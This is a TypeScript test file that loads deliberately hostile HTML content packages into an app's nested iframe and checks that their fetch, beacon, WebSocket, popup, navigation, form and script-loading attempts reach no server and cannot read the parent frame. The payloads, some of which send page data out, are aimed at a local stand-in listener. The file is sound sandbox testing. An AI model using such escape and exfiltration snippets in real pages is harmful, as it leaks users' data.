/*
 * Loads package pages that try to fetch, navigate, submit and open windows, and checks that none
 * of it gets out. A local HTTP server plays the outside world and notes in `reached` whatever
 * arrives. Each case puts its markup in place of the downloaded index.html, opens the
 * presentation, clicks the page's button and expects that log to be empty. The log is shared and
 * not cleared between cases, so a request let through in one case also fails the later ones.
 */
import { createServer, type Server } from 'node:http';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { replaceDownloadedFiles, signInWithDownloads } from './contentKit.ts';
import { startApp, TABLET, visibleTestId, type AppUnderTest } from './harness.ts';

// Everything a package page might use to reach a server or leave the package, aimed at a
// server of this machine that notes each request (and each socket).
const reachOut = (to: string, tag: string) => `<script>
  fetch('${to}/fetch-${tag}?d=' + document.title).catch(function () {});
  try { navigator.sendBeacon('${to}/beacon-${tag}', 'data'); } catch (e) {}
  try { new WebSocket('${to.replace('http', 'ws')}/socket-${tag}'); } catch (e) {}
  new Image().src = '${to}/image-${tag}';
  try { window.open('${to}/popup-${tag}'); } catch (e) {}
  try { top.location.href = '${to}/top-${tag}'; } catch (e) {}
</script>`;

/**
 * The test finds both ids: `mark` shows that the markup of package n is on screen, and `go` is
 * what it clicks. Package 5 writes the same two ids itself.
 */
const body = (n: number) => `<body><p id="mark">Hostile package ${n}</p><button id="go">Go</button></body>`;

/**
 * The markup is a function of the server's origin because the cases are registered before
 * beforeAll runs, and the port is not known until then.
 */
const PACKAGES: Array<[string, (to: string) => string]> = [
  ['a script before <head>', (to) => `${reachOut(to, '1')}<html><head><title>one</title></head>${body(1)}</html>`],
  ['a <header> before the head', (to) => `<header>${reachOut(to, '2')}</header><head><title>two</title></head>${body(2)}`],
  ['a <head> inside a comment', (to) => `<!-- <head> -->${reachOut(to, '3')}<html><head></head>${body(3)}</html>`],
  [
    'a refresh and a change of address',
    (to) =>
      `<!doctype html><html><head><meta http-equiv="refresh" content="0;url=${to}/refresh-4?d=1"></head>${body(4)}` +
      `<script>document.getElementById('go').onclick = function () { location.href = '${to}/leave-4?d=' + document.body.innerHTML.length; };</script></html>`,
  ],
  [
    'pictures, styles, links and forms',
    (to) =>
      `<html><head><link rel="stylesheet" href="${to}/style-5"><link rel="prefetch" href="${to}/prefetch-5"><style>body{background:url(${to}/css-5)}</style></head>` +
      `<body><p id="mark">Hostile package 5</p><img src="${to}/img-5"><video src="${to}/video-5"></video><iframe src="${to}/frame-5"></iframe>` +
      `<form id="f" action="${to}/form-5" method="post"><input name="d" value="1"></form><a id="go" href="${to}/link-5">Go</a>` +
      `<script>document.getElementById('f').submit(); var s = document.createElement('script'); s.src = '${to}/script-5'; document.head.appendChild(s);</script></body></html>`,
  ],
];

describe('hostile content packages', () => {
  let t: AppUnderTest;
  let page: Page;
  let listener: Server;
  let to: string;
  const reached: string[] = [];

  beforeAll(async () => {
    listener = createServer((request, response) => {
      reached.push(request.url ?? '');
      response.end('ok');
    });
    // A WebSocket handshake arrives as an upgrade event and not through the request handler, so
    // without this listener it would not be noted.
    listener.on('upgrade', (request, socket) => {
      reached.push('socket ' + request.url);
      socket.destroy();
    });
    // Port 0 lets the system choose a free port; the real number can be read from address() once
    // listening has begun.
    await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
    const address = listener.address();
    to = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
    t = await startApp(TABLET);
    page = t.page;
    await signInWithDownloads(t, ['701', '501']);
  }, 90000);
  afterAll(async () => {
    await t?.close();
    await new Promise((resolve) => listener?.close(resolve));
  });

  it.each(PACKAGES.map(([name, markup], n) => [name, markup, n + 1] as const))(
    'a package with %s reaches no server and stays in its page',
    async (_name, markup, n) => {
      expect(await replaceDownloadedFiles(page, 'index.html', markup(to))).toBeGreaterThan(0);
      await page.goto(t.origin + '/home/EDetailingWebView?doc_code=D001&content_ids=501&date=26-Dec-2026');
      // Two frames deep: the iframe of the presentation page, then the iframe inside it that shows
      // the package.
      const frame = page.frameLocator('[data-testid="presentation-page"] iframe').frameLocator('iframe');
      await frame.locator('#mark').getByText(`Hostile package ${n}`).waitFor({ timeout: 20000 });
      await frame.locator('#go').click();
      // Requests and navigations take time, so an empty log means something only after a pause.
      await page.waitForTimeout(1500);
      // the page is still there after its attempts to leave
      await frame.locator('#mark').getByText(`Hostile package ${n}`).waitFor({ timeout: 15000 });
      expect(reached).toEqual([]);
      // neither the frame it is in (of the app's origin, for offline use) nor the app is within reach
      const within = await frame.locator('body').evaluate(() => {
        // Reading the document or storage of another origin throws, so a catch counts as refused;
        // with a shared origin the reads would return and give 'reached'.
        const attempt = (run: () => unknown) => {
          try {
            run();
            return 'reached';
          } catch {
            return 'refused';
          }
        };
        return [attempt(() => parent.document.body.innerHTML), attempt(() => parent.localStorage.length), attempt(() => top!.document.title)];
      });
      expect(within).toEqual(['refused', 'refused', 'refused']);
      expect(page.frames().map((f) => f.url()).filter((url) => url.startsWith(to))).toEqual([]);
      expect(page.url()).toContain('/home/EDetailingWebView');
    },
    40000,
  );
});
